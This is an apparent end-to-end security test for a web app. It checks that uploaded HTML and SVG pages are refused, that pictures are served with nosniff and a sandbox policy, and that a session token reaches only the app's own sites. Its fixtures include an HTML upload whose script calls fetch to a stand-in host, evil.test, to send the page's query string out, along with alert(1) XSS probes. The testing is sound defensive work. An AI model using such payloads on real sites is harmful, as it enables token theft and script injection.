import assert from 'node:assert/strict'
import type { Page } from 'playwright-core'
import { readSettings, siteOrigins } from '../src/config/settings'
import { escape } from '../src/common/escape'
import { fixtureUser } from '../sandbox/handlers/user'
import { loadEnv } from '../sandbox/env'
import { loadApp, signIn, test, topRoute, until, type E2E } from './kit'

const s = readSettings(loadEnv())
const user = fixtureUser('withMobile')
const token = String(user.token)

/** Uploads as anyone can, from a page of the app's origin: no signature, no token. */
function upload(page: Page, file: { body: string | null; type: string; name: string }) {
  return page.evaluate(
    async ({ api, body, type, name }) => {
      const blob = body === null ? await (await fetch('/static/logo.png')).blob() : new Blob([body], { type })
      const form = new FormData()
      form.append('file', new File([blob], name, { type }))
      const res = await fetch(api + 'upload/upload', { method: 'POST', body: form })
      return { status: res.status, reply: (await res.json()) as { ret: number; msg: string; data?: { file: string } } }
    },
    { api: s.apiBase, ...file },
  )
}

/** The address the invitation page's web view was given, opened by a launch link with `webUrl`. */
async function invitationAddress(page: Page, address: E2E['address'], webUrl: string): Promise<string | null> {
  await loadApp(page, address('pages/web-view/share', 'webUrl=' + escape(webUrl)))
  await until('the invitation page', () => topRoute(page), 'pages/web-view/share')
  const frame = page.locator('[data-childview="share.html"] .mv-webframe')
  await frame.waitFor()
  return frame.getAttribute('data-web-url')
}

test('the token road: uploaded pages are refused, pictures come from the picture store, the token stays on the sites', async ({ page, address, shot }) => {
  await signIn(page, user)
  const violations: string[] = []
  page.on('console', (m) => {
    if (m.type() === 'error' && m.text().includes('Content Security Policy')) violations.push(m.text())
  })
  await loadApp(page, address('pages/index/index'))
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
  assert.match(policy ?? '', /script-src 'self';/)

  for (const f of [
    { body: '<!doctype html><script>fetch("//evil.test/?"+location.search)</script>', type: 'text/html', name: 'steal.html' },
    { body: '<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>', type: 'image/svg+xml', name: 'steal.svg' },
    { body: '<!doctype html><script>alert(1)</script>', type: 'image/png', name: 'steal.png' },
  ]) {
    const { status, reply } = await upload(page, f)
    assert.equal(status, 200, f.name)
    assert.equal(reply.ret, 0, f.name)
    assert.ok(reply.msg, f.name)
  }
  const picture = await upload(page, { body: null, type: 'image/png', name: 'logo.png' })
  assert.equal(picture.reply.ret, 1)
  const file = picture.reply.data!.file
  assert.ok(file.startsWith(s.pictureSite + '/uploads/'), file)

  const viewer = await page.context().newPage()
  const served = await viewer.goto(file)
  assert.equal(served?.status(), 200)
  assert.equal(served?.headers()['content-type'], 'image/png')
  assert.equal(served?.headers()['x-content-type-options'], 'nosniff')
  assert.equal(served?.headers()['content-security-policy'], 'sandbox')
  await viewer.close()

  // The road itself: a launch link naming the invitation page with a foreign webUrl.
  for (const foreign of [s.apiBase + 'uploads/steal.html', file]) {
    assert.equal(await invitationAddress(page, address, foreign), foreign, 'no token on ' + foreign)
  }
  violations.length = 0
  const own = s.mobileSite + '/honor/invite?sc=invite&close=share'
  assert.equal(await invitationAddress(page, address, own), own + '&token=' + token)
  const frame = page.locator('[data-childview="share.html"] iframe')
  await frame.waitFor()
  assert.ok(siteOrigins(s).includes(new URL((await frame.getAttribute('src')) ?? '').origin))
  await page.frameLocator('[data-childview="share.html"] iframe').locator('[data-page="honor-invite"]').waitFor()
  assert.deepEqual(violations, [], 'the own page loads within the policy')
  await shot('security-invitation-own-site')
})
